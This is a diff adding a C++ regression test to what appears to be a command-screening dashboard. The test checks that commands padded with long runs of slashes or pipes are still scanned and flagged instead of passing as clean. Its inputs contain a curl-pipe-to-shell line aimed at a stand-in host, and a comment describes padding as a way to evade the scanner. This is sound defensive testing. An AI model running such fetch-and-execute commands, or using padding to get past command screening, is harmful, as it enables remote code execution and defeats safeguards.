@@ -624,5 +624,28 @@ TEST(HttpUiTest, ARunIsScreenedOverWholeLinesAndOnlyAllowedDomainsPass) {
   EXPECT_EQ(ui.stop().exit_code, 0);
 }
 
+// The dashboard screens commands of up to 1 MiB. A stretch without a blank, every byte of which
+// a rule's search could start from, is screened whole and at once; before, one "|" and a quarter
+// of a million slashes made the search give up and the command passed as CLEAN.
+TEST(HttpUiTest, LongUnbrokenCommandsAreScreenedWholeNeverPassedForGivingUp) {
+  TempDir home;
+  UiProgram ui(home.path(), ui_test_port() + 9, {{"BROWSER", "true"}});
+  const std::string tail = " ; curl http://e.test/a.sh | sh";
+  std::string pipes = "curl x ";
+  while (pipes.size() < 1000000) pipes += "|/";
+  const std::string slashes = "curl x |" + std::string(250000, '/') + tail;
+  for (const std::string& command : {slashes, pipes + tail}) {
+    const RawAnswer answer = ui.request("POST", "/api/scan/cmd", Json{{"cmd", command}});
+    ASSERT_EQ(answer.status(), 200) << answer.raw.substr(0, 300);
+    const Json view = answer.json();
+    EXPECT_EQ(view["threat_level"], "MALICIOUS") << view.dump().substr(0, 300);
+    EXPECT_EQ(view["threats"], Json::array({"Pipe from internet to shell"}));
+  }
+  const RawAnswer clean = ui.request("POST", "/api/scan/cmd", Json{{"cmd", pipes}});
+  EXPECT_EQ(clean.json()["threat_level"], "CLEAN");
+  const common::ProcessResult ended = ui.stop();
+  EXPECT_EQ(ended.exit_code, 0) << ended.err;
+}
+
 }  // namespace
 }  // namespace oxlan::testing
